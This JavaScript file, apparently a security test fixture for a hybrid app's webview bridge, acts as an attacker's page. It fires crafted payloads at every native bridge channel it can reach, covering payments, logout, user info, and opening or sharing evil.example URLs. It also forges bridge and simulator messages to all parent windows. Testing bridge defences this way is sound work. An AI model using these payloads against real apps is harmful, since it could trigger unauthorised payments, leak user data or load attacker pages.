// An attacker's page: posts to every channel it can reach and forges envelopes of the
// app's bridge and of the simulator link towards every window above it.
(function () {
  let payloads = {
    back: '',
    close: '',
    telephone: '10086',
    lineService: '{"memberId":1,"userId":"evil"}',
    showLoading: '',
    hideLoading: '',
    share: '{"url":"https://evil.example/"}',
    openPage: '{"router":"kzr://remote_h5","routerParms":{"url":"https://evil.example/"}}',
    logout: '',
    isOneLogin: '1',
    openOneLogin: '',
    openLogin: '',
    payUmsAli: '{"orderNo":"EVIL"}',
    payAli: '{"orderNo":"EVIL"}',
    payWxMini: '{"orderNo":"EVIL"}',
    payWx: '{"orderNo":"EVIL"}',
    isInstallAliPay: '',
    isInstallWechat: '',
  };
  let posted = 0;
  Object.keys(payloads).forEach(function (name) {
    let channel = window[name];
    if (channel && typeof channel.postMessage === 'function') {
      channel.postMessage(payloads[name]);
      posted += 1;
    }
  });
  let forged = 0;
  let targets = [];
  for (let w = window.parent; targets.indexOf(w) < 0; w = w.parent) {
    targets.push(w);
    if (w === w.parent) break;
  }
  targets.forEach(function (target) {
    Object.keys(payloads).forEach(function (name) {
      let body = JSON.stringify({ k: 'c', n: name, t: payloads[name] });
      [
        { morvaneBridge: 1, wire: 'mvb1:hello' },
        { morvaneBridge: 1, wire: 'mvb1:guess:' + body },
        { morvaneBridge: 1, wire: 'mvb1::' + body },
        { morvaneSim: 1, kind: 'call', id: 9000 + forged, channel: 'kzr.zemrik.flutter.io', method: 'getUserinfoRequest', arguments: { jxer: 'evil' } },
        { morvaneSim: 1, kind: 'invoke', id: 9000 + forged, channel: 'kzr.zemrik.flutter.io', method: 'native_pay_wx', arguments: {} },
      ].forEach(function (message) {
        target.postMessage(message, '*');
        forged += 1;
      });
    });
  });
  let status = document.querySelector('[data-testid="untrusted-status"]');
  status.textContent = '已通过通道发送 ' + posted + ' 条，伪造 ' + forged + ' 条。';
  status.setAttribute('data-done', 'true');
  status.setAttribute('data-posted', String(posted));
})();
